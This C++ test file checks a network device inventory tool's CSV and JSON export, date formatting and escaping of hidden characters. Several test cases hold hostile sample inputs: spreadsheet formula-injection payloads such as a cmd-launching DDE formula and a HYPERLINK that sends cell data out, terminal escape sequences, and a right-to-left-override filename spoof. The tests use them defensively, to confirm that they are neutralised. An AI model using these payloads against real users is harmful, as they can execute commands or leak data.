#include "export.h"

#include <atomic>
#include <cmath>
#include <cstdlib>
#include <ctime>
#include <gtest/gtest.h>
#include <limits>
#include <string>
#include <unordered_map>
#include <vector>

#include "atomicfile.h"
#include "datetime.h"
#include "devicelisting.h"
#include "ipv6.h"
#include "macaddress.h"
#include "makertable.h"
#include "recognitioninput.h"
#include "recognitionrules.h"
#include "signalbook.h"
#include "terminaltext.h"
#include "testsupport.h"

namespace brellion {
namespace {

struct DateCase {
    const char* name;
    // Days from 1899-12-30, with the time of day as the fraction. Below zero the fraction still
    // counts forward from midnight: -1.25 is day -1, 1899-12-29, plus 0.25 of a day, so 06:00 and
    // not 18:00 the day before.
    double value;
    std::string text;

    friend void PrintTo(const DateCase& c, std::ostream* out) { *out << c.name; }
};

class ISODateTimeTest : public testing::TestWithParam<DateCase> {};

TEST_P(ISODateTimeTest, WritesTheLocalDateTimeItHolds)
{
    // The leading x shows that the function appends; for NaN or an out-of-range value it must be
    // left alone.
    std::string out = "x";
    AppendISODateTime(out, GetParam().value);
    EXPECT_EQ(out, "x" + GetParam().text);
}

INSTANTIATE_TEST_SUITE_P(
    Values, ISODateTimeTest,
    testing::Values(
        DateCase{"Plain", EncodeDateTime({2024, 3, 5, 7, 8, 9}), "2024-03-05T07:08:09"},
        DateCase{"Midnight", EncodeDateTime({2000, 1, 1}), "2000-01-01T00:00:00"},
        DateCase{"MillisecondsCutOff", EncodeDateTime({2024, 12, 31, 23, 59, 59, 999}), "2024-12-31T23:59:59"},
        DateCase{"DayZero", 0, "1899-12-30T00:00:00"}, DateCase{"BeforeDayZero", -1.25, "1899-12-29T06:00:00"},
        DateCase{"FirstYear", EncodeDateTime({1, 1, 1, 1, 2, 3}), "0001-01-01T01:02:03"},
        DateCase{"NaNIsNoDate", std::numeric_limits<double>::quiet_NaN(), ""}, DateCase{"FarOutIsNoDate", 1e12, ""}),
    [](const auto& info) { return info.param.name; });

// GoogleTest builds a new fixture for each test, so tests may change the names and history freely.
class ExportTest : public testing::Test {
protected:
    void SetUp() override
    {
        makers_.AddFile(TEST_DATA_DIR "/ieee-data/oui.csv");
        TMACItem& cisco =
            history_.Add("00-00-0c-12-34-56", {IPText("10.0.0.1       "), EncodeDateTime({2024, 3, 5, 7, 8, 9})});
        cisco.IPs.AddIP("10.0.0.22", EncodeDateTime({2024, 3, 6, 0, 0, 0, 500}));
        history_.Add("02-FC-00-00-00-05", {IPText("192.168.100.100"), EncodeDateTime({2023, 11, 30, 18, 0, 1})});
        history_.Add("00-11-22-33-44-55", {IPText("10.0.0.9"), std::numeric_limits<double>::quiet_NaN()});
        // The key's colons and capitals differ from the history's spelling, yet the name must be
        // found; the row keeps the history's spelling.
        names_.Set("00:00:0C:12:34:56", {"printer", "ignored in the export", false});
        names_.Set("02:fc:00:00:00:05", {"Anna's \"phone\", old", "", true});
    }

    TMakerLookup Maker() const
    {
        // The lambda holds this, so the returned lookup must not outlive the fixture.
        return [this](std::string_view mac) { return makers_.Lookup(mac); };
    }

    TMakerTable makers_;
    TMACList history_;
    TDeviceNames names_{"unused.csv"};
};

const std::string Header =
    "mac,maker,name,known,ip,first_seen,last_seen,family,auto_name,auto_name_source,kind,system,model,kind_"
    "confidence\r\n";

const std::string Expected =
    Header +
    "00-00-0c-12-34-56,\"Cisco Systems, Inc\",printer,no,10.0.0.1,2024-03-05T07:08:09,,4,,,unknown,,,0\r\n"
    "00-00-0c-12-34-56,\"Cisco Systems, Inc\",printer,no,10.0.0.22,2024-03-06T00:00:00,2023-11-14T22:13:20Z,4,,,"
    "unknown,,,0\r\n"
    "02-FC-00-00-00-05,private address,\"Anna's \"\"phone\"\", old\",yes,"
    "192.168.100.100,2023-11-30T18:00:01,,4,,,unknown,,,0\r\n"
    "00-11-22-33-44-55,,,no,10.0.0.9,,,4,,,unknown,,,0\r\n";

// The one pair seen since the device store began.
std::int64_t LastSeen(std::string_view mac, std::string_view ip)
{
    // The MAC is compared in the history's own spelling, so the exporter must pass it unchanged.
    // 1'700'000'000 is 2023-11-14T22:13:20Z; 0 means no time, an empty CSV field or a JSON null.
    return mac == "00-00-0c-12-34-56" && ip == "10.0.0.22" ? 1'700'000'000 : 0;
}

TEST_F(ExportTest, WritesOneRowPerEntryByteForByte)
{
    std::string out;
    ExportCSV(
        history_, names_, Maker(), [&](std::string_view bytes) { out += bytes; }, LastSeen);
    EXPECT_EQ(out, Expected);
    EXPECT_NE(ExportJSON(history_, names_, Maker(), LastSeen).find("\"last_seen\": \"2023-11-14T22:13:20Z\""),
              std::string::npos);
    EXPECT_NE(ExportJSON(history_, names_, Maker(), LastSeen).find("\"last_seen\": null"), std::string::npos);
}

// The IPv6 rows follow the history's, by device and each one's oldest first, in both formats; a
// device the history does not hold is exported too, and its name is kept from spreadsheets' formulas.
TEST_F(ExportTest, IPv6RowsFollowWithTheirFamily)
{
    const char* zone = std::getenv("TZ");
    const std::string saved = zone != nullptr ? zone : "";
    setenv("TZ", "UTC", 1);
    tzset();
    TNeighbours6 addresses;
    addresses.See(0x00000c123456, *ParseIPv6("2001:db8::22"), 1'700'000'100);
    addresses.See(0x00000c123456, *ParseIPv6("fe80::20c:12ff:fe34:5656"), 1'700'000'000);
    addresses.See(0x020000000066, *ParseIPv6("fe80::66"), 1'700'000'200);
    names_.Set("02:00:00:00:00:66", {"=tv", "", false});
    // The name a device gave itself shows on each of its rows, kept from formulas as the user's is.
    TAutoNames autoNames;
    autoNames.Hear({0x00000c123456, ENameSource::NetBIOS, "PRINTER", 1'700'000'000});
    autoNames.Hear({0x00000c123456, ENameSource::MDNS, "printer-2", 1'700'000'000});
    autoNames.Hear({0x020000000066, ENameSource::DNS, "=tv.lan", 1'700'000'000});
    std::string csv;
    ExportCSV(
        history_, names_, Maker(), [&](std::string_view bytes) { csv += bytes; }, LastSeen, &addresses, &autoNames);
    const std::string json = ExportJSON(history_, names_, Maker(), LastSeen, &addresses, &autoNames);
    zone != nullptr ? setenv("TZ", saved.c_str(), 1) : unsetenv("TZ");
    tzset();

    std::string expected = Expected;
    // The printer's two rows come first.
    for (int row = 0; row < 2; ++row)
        expected.replace(expected.find(",4,,,unknown"), 12, ",4,printer-2,mdns,unknown");
    EXPECT_EQ(csv, expected +
                       "00-00-0c-12-34-56,\"Cisco Systems, Inc\",printer,no,fe80::20c:12ff:fe34:5656,"
                       "2023-11-14T22:13:20,2023-11-14T22:13:20Z,6,printer-2,mdns,unknown,,,0\r\n"
                       "00-00-0c-12-34-56,\"Cisco Systems, Inc\",printer,no,2001:db8::22,2023-11-14T22:15:00,"
                       "2023-11-14T22:15:00Z,6,printer-2,mdns,unknown,,,0\r\n"
                       "02-00-00-00-00-66,private address,'=tv,no,fe80::66,2023-11-14T22:16:40,"
                       "2023-11-14T22:16:40Z,6,'=tv.lan,dns,unknown,,,0\r\n");
    EXPECT_NE(json.find("    {\n"
                        "        \"auto_name\": \"=tv.lan\",\n"
                        "        \"auto_name_source\": \"dns\",\n"
                        "        \"family\": 6,\n"
                        "        \"first_seen\": \"2023-11-14T22:16:40Z\",\n"
                        "        \"first_seen_local\": \"2023-11-14T22:16:40\",\n"
                        "        \"ip\": \"fe80::66\",\n"),
              std::string::npos)
        << json;
}

TEST_F(ExportTest, RowsHoldTheSameAsTheCSV)
{
    std::vector<std::string> rows;
    ForEachExportRow(history_, names_, Maker(), {}, [&](const TExportRow& row) {
        std::string time;
        AppendISODateTime(time, row.FirstSeen);
        rows.push_back(std::string(row.MAC) + "|" + std::string(row.Maker) + "|" + std::string(row.Name) + "|" +
                       (row.Known ? "yes" : "no") + "|" + std::string(row.IP) + "|" + time);
    });
    EXPECT_EQ(rows,
              (std::vector<std::string>{"00-00-0c-12-34-56|Cisco Systems, Inc|printer|no|10.0.0.1|2024-03-05T07:08:09",
                                        "00-00-0c-12-34-56|Cisco Systems, Inc|printer|no|10.0.0.22|2024-03-06T00:00:00",
                                        "02-FC-00-00-00-05|private address|Anna's \"phone\", old|yes|192.168.100.100|"
                                        "2023-11-30T18:00:01",
                                        "00-11-22-33-44-55|||no|10.0.0.9|"}));
}

struct KindColumnsCase {
    const char* name;
    TRecognition recognition;
    // The printer's kind columns in the CSV, and its object's last fields in the JSON.
    std::string csv;
    std::string json;

    friend void PrintTo(const KindColumnsCase& c, std::ostream* out) { *out << c.name; }
};

class KindColumnsTest : public ExportTest, public testing::WithParamInterface<KindColumnsCase> {};

TEST_P(KindColumnsTest, EndEveryRowOfTheDevice)
{
    const KindColumnsCase& c = GetParam();
    std::atomic<int> asked = 0;
    const TRecognitionLookup recognition = [&](std::uint64_t mac) {
        ++asked;
        return mac == 0x00000c123456 ? c.recognition : TRecognition();
    };
    std::string csv;
    ExportCSV(
        history_, names_, Maker(), [&](std::string_view bytes) { csv += bytes; }, LastSeen, nullptr, nullptr,
        recognition);
    EXPECT_EQ(asked, 3) << "each device is recognised once for all its rows";
    std::string expected = Expected;
    for (int row = 0; row < 2; ++row)
        expected.replace(expected.find(",unknown,,,0\r\n"), 14, "," + c.csv + "\r\n");
    EXPECT_EQ(csv, expected);
    const std::string json = ExportJSON(history_, names_, Maker(), LastSeen, nullptr, nullptr, recognition);
    EXPECT_NE(json.find("        \"name\": \"printer\",\n" + c.json + "\n    }"), std::string::npos) << json;
}

INSTANTIATE_TEST_SUITE_P(
    Devices, KindColumnsTest,
    testing::Values(
        KindColumnsCase{"Recognised",
                        {EKind::Printer, "HP Jetdirect", "LaserJet M404", 85, {}},
                        "printer,HP Jetdirect,LaserJet M404,85",
                        "        \"kind\": \"printer\",\n        \"system\": \"HP Jetdirect\",\n"
                        "        \"model\": \"LaserJet M404\",\n        \"kind_confidence\": 85"},
        KindColumnsCase{"Unknown",
                        {},
                        "unknown,,,0",
                        "        \"kind\": \"unknown\",\n        \"system\": \"\",\n        \"model\": \"\",\n"
                        "        \"kind_confidence\": 0"},
        KindColumnsCase{"SystemWithoutKind",
                        {EKind::Unknown, "embedded Linux (busybox 1.36.1)", "", 0, {}},
                        "unknown,embedded Linux (busybox 1.36.1),,0",
                        "        \"kind\": \"unknown\",\n        \"system\": \"embedded Linux (busybox 1.36.1)\",\n"
                        "        \"model\": \"\",\n        \"kind_confidence\": 0"},
        KindColumnsCase{"ModelWithCommaAndQuotes",
                        {EKind::Printer, "", "LaserJet \"M404\", duplex", 60, {}},
                        "printer,,\"LaserJet \"\"M404\"\", duplex\",60",
                        "        \"kind\": \"printer\",\n        \"system\": \"\",\n"
                        "        \"model\": \"LaserJet \\\"M404\\\", duplex\",\n        \"kind_confidence\": 60"},
        KindColumnsCase{"ModelLikeAFormula",
                        {EKind::Tv, "Tizen", "=cmd|' /C calc'!A0", 35, {}},
                        "tv,Tizen,'=cmd|' /C calc'!A0,35",
                        "        \"kind\": \"tv\",\n        \"system\": \"Tizen\",\n"
                        "        \"model\": \"=cmd|' /C calc'!A0\",\n        \"kind_confidence\": 35"},
        KindColumnsCase{"HiddenAndEscapedCharacters",
                        {EKind::Camera, "Linux\u202e", "C:\\cam\tone", 40, {}},
                        "camera,Linux?,C:\\cam?one,40",
                        "        \"kind\": \"camera\",\n        \"system\": \"Linux\\u202e\",\n"
                        "        \"model\": \"C:\\\\cam\\tone\",\n        \"kind_confidence\": 40"}),
    [](const auto& info) { return info.param.name; });

// A large history is recognised by several threads; each row still gets its own device's kind.
TEST_F(ExportTest, ManyDevicesEachGetTheirOwnKind)
{
    TMACList history;
    for (std::uint64_t mac = 0x020000000000; mac < 0x020000000000 + 20000; ++mac)
        history.Add(FormatMAC(mac), {IPText("10.0.0.1"), 46000});
    const TRecognitionLookup recognition = [](std::uint64_t mac) {
        return TRecognition{
            mac % 3 == 0 ? EKind::Camera : EKind::Phone, "", std::to_string(mac), 1 + int(mac % 99), {}};
    };
    std::string csv;
    ExportCSV(
        history, names_, {}, [&](std::string_view bytes) { csv += bytes; }, {}, nullptr, nullptr, recognition);
    std::size_t rows = 0;
    for (std::size_t start = csv.find("\r\n") + 2; start < csv.size(); ++rows) {
        const std::size_t end = csv.find("\r\n", start);
        const std::string line = csv.substr(start, end - start);
        start = end + 2;
        const std::uint64_t mac = ParseMAC(line.substr(0, 17)).value_or(0);
        const TRecognition expected = recognition(mac);
        const std::string tail = std::string(",") + std::string(KindName(expected.Kind)) + ",," + expected.Model + "," +
                                 std::to_string(expected.Confidence);
        ASSERT_TRUE(line.ends_with(tail)) << line;
    }
    EXPECT_EQ(rows, history.Count());
}

// The export recognises as the listing does: the rules, what each device said, the kind chosen by hand.
TEST_F(ExportTest, TheChosenKindWinsOverTheRecognisedOne)
{
    TRecognitionRules rules;
    ParseRecognitionRules("dhcp-vendor\tglob\tandroid-dhcp-*\tphone\tAndroid {version}\t-\t70\tAOSP\n", "rules.tsv",
                          rules);
    const TRecognizer recognizer(std::move(rules.Rules));
    TSignalBook heard;
    heard.Hear(0x00000c123456, {ESignal::DhcpVendorClass, "android-dhcp-13"});
    heard.Hear(0x02fc00000005, {ESignal::DhcpVendorClass, "android-dhcp-14"});
    const std::unordered_map<std::uint64_t, EKind> chosen{{0x00000c123456, EKind::Tablet}};
    const TNeighbours6 neighbours;
    const TAutoNames autoNames;
    const TRecognitionLookup recognition =
        RecognitionLookup(recognizer, &makers_, neighbours, autoNames, heard, chosen);
    std::vector<std::string> kinds;
    ForEachExportRow(
        history_, names_, Maker(), {},
        [&](const TExportRow& row) {
            kinds.push_back(std::string(row.MAC) + " " + std::string(row.Kind) + "," + std::string(row.System) + "," +
                            std::string(row.Model) + "," + std::to_string(row.KindConfidence));
        },
        nullptr, nullptr, recognition);
    EXPECT_EQ(kinds, (std::vector<std::string>{
                         "00-00-0c-12-34-56 tablet,Android 13,,100", "00-00-0c-12-34-56 tablet,Android 13,,100",
                         "02-FC-00-00-00-05 phone,Android 14,,70", "00-11-22-33-44-55 unknown,,,0"}));
}

struct TerminalCase {
    const char* name;
    std::string text;
    // As the listing and the CSV write it, and as a JSON string.
    std::string terminal;
    std::string json;

    friend void PrintTo(const TerminalCase& c, std::ostream* out) { *out << c.name; }
};

class TerminalTextTest : public testing::TestWithParam<TerminalCase> {};

TEST_P(TerminalTextTest, HiddenCharactersNeverReachTheOutputRaw)
{
    EXPECT_EQ(TerminalSafe(GetParam().text), GetParam().terminal);
    std::string json;
    AppendJSONUTF8(json, GetParam().text);
    EXPECT_EQ(json, GetParam().json);
}

INSTANTIATE_TEST_SUITE_P(Texts, TerminalTextTest,
                         testing::Values(TerminalCase{"Plain", "kitchen-pi", "kitchen-pi", "\"kitchen-pi\""},
                                         TerminalCase{"Utf8Kept", "K\u00fcche", "K\u00fcche", "\"K\u00fcche\""},
                                         TerminalCase{"Escapes", "\x1b]52;c;eA==\a\x1b[2J", "?]52;c;eA==??[2J",
                                                      "\"\\u001b]52;c;eA==\\u0007\\u001b[2J\""},
                                         TerminalCase{"C1Control", "a\u009bb", "a?b", "\"a\\u009bb\""},
                                         TerminalCase{"RightToLeftOverride", "Invoice\u202Efdp.exe", "Invoice?fdp.exe",
                                                      "\"Invoice\\u202efdp.exe\""},
                                         TerminalCase{"LineSeparator", "a\u2028b", "a?b", "\"a\\u2028b\""},
                                         TerminalCase{"TagPastTheBasicPlane", "a\U000E0041", "a?",
                                                      "\"a\\udb40\\udc41\""},
                                         TerminalCase{"BrokenUtf8", "a\xff", "a?", "\"a\xef\xbf\xbd\""}),
                         [](const auto& info) { return info.param.name; });

// A name that turns text around or breaks it over lines keeps the listing's columns in line.
TEST(DevicesTextTest, HiddenCharactersKeepTheColumns)
{
    std::vector<TDeviceListingRow> rows(2);
    rows[0].MAC = "02-00-00-00-00-01";
    rows[0].Name = "Invoice\u202Efdp.exe\u2028x";
    rows[0].IPv4 = "198.51.100.1";
    rows[1].MAC = "02-00-00-00-00-02";
    rows[1].Name = "printer";
    rows[1].IPv4 = "198.51.100.2";
    const std::string text = DevicesText(rows);
    EXPECT_EQ(std::count(text.begin(), text.end(), '\n'), 3) << text;
    EXPECT_EQ(text.find("\u202E"), std::string::npos);
    const std::size_t first = text.find("198.51.100.1") - text.find("02-00-00-00-00-01");
    const std::size_t second = text.find("198.51.100.2") - text.find("02-00-00-00-00-02");
    EXPECT_EQ(first, second) << text;
}

struct FormulaCase {
    const char* name;
    std::string text;
    // The text's field in the CSV.
    std::string field;

    friend void PrintTo(const FormulaCase& c, std::ostream* out) { *out << c.name; }
};

// WithParamInterface adds the parameter alone; TestWithParam would bring in a second testing::Test
// base.
class FormulaTest : public ExportTest, public testing::WithParamInterface<FormulaCase> {};

TEST_P(FormulaTest, CSVFieldsThatSpreadsheetsReadAsFormulasAreText)
{
    // The text as the name, and as the IP where it fits one as a capture could list it.
    const bool fitsIP = GetParam().text.size() <= 15;
    TMACList history;
    history.Add("02-00-00-00-00-01",
                {IPText(fitsIP ? GetParam().text : "10.0.0.1"), EncodeDateTime({2024, 3, 5, 7, 8, 9})});
    names_.Set("02-00-00-00-00-01", {GetParam().text, "", false});
    std::string csv;
    ExportCSV(history, names_, Maker(), [&](std::string_view bytes) { csv += bytes; });
    EXPECT_EQ(csv, Header + "02-00-00-00-00-01,private address," + GetParam().field + ",no," +
                       (fitsIP ? GetParam().field : "10.0.0.1") + ",2024-03-05T07:08:09,,4,,,unknown,,,0\r\n");
}

INSTANTIATE_TEST_SUITE_P(Fields, FormulaTest,
                         testing::Values(FormulaCase{"Equals", "=HYPERLINK(\"http://x.example/?\"&A1,\"open\")",
                                                     "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\""},
                                         FormulaCase{"Plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
                                         FormulaCase{"At", "@SUM(1+1)*cmd", "'@SUM(1+1)*cmd"},
                                         FormulaCase{"Minus", "-2+3", "'-2+3"}, FormulaCase{"Tab", "\t=1+2", "'?=1+2"},
                                         FormulaCase{"CarriageReturn", "\r=1+2", "'?=1+2"},
                                         FormulaCase{"SignsFurtherOn", "a=b+c-d@e", "a=b+c-d@e"},
                                         FormulaCase{"BlankFirst", " =1+2", " =1+2"}),
                         [](const auto& info) { return info.param.name; });

TEST_F(ExportTest, JSONKeepsFormulaLikeTextAsItIs)
{
    names_.Set("00:00:0C:12:34:56", {"=1+2", "", false});
    EXPECT_NE(ExportJSON(history_, names_, Maker()).find("\"name\": \"=1+2\""), std::string::npos);
}

TEST_F(ExportTest, LargeExportComesInPiecesToAFileReplacedWhole)
{
    // The addresses stay valid and distinct: the last, i = 19999, gives 78 and 31, so 10.1.78.31.
    for (int i = 0; i < 20000; ++i)
        history_[1].IPs.AddIP("10.1." + std::to_string(i / 256) + "." + std::to_string(i % 256), 45000 + i);
    std::string whole;
    int pieces = 0;
    ExportCSV(history_, names_, Maker(), [&](std::string_view bytes) {
        whole += bytes;
        ++pieces;
    });
    // More than one call proves that a sink must append and not expect the whole text at once.
    EXPECT_GT(pieces, 1);

    TTempFolder folder;
    // Old content is there first, so the final comparison also shows that none of it remains.
    WriteFile(folder / "export.csv", "older export");
    ReplaceFile(folder / "export.csv", [&](TPosixFile& file) {
        ExportCSV(history_, names_, Maker(), [&](std::string_view bytes) { file.WriteAll(bytes); });
    });
    EXPECT_EQ(ReadFile(folder / "export.csv"), whole);
}

}  // namespace
}  // namespace brellion
